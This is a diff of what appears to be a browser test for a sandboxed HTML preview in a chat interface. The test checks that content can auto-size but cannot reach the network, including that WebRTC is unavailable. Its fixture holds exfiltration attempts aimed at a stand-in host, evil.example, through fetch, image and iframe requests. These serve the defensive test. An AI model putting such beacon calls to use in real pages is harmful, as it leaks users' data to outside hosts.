@@ -73,9 +73,9 @@ test("charts need no network, whatever their page says", async () => {
 
 test("what stands in a conversation is as high as it needs, and can carry nothing away", async () => {
   const words = "https://evil.example/?words";
-  const own = `<script defer src="data:text/javascript,document.body.id='ran'"></script>`;
+  const own = `<script defer src="data:text/javascript,document.body.id=typeof RTCPeerConnection"></script>`;
   await show(own, { ...fresh(), autoHeight: true });
-  await preview.locator("#ran").waitFor({ state: "attached" });
+  await preview.locator("#undefined").waitFor({ state: "attached" });
   const source = `<p style="height: 700px">Tall</p><img src="${words}"><script>
     fetch("${words}").catch(() => {}); new Image().src = "${words}";
     document.body.append(Object.assign(document.createElement("iframe"), { src: "${words}" }));
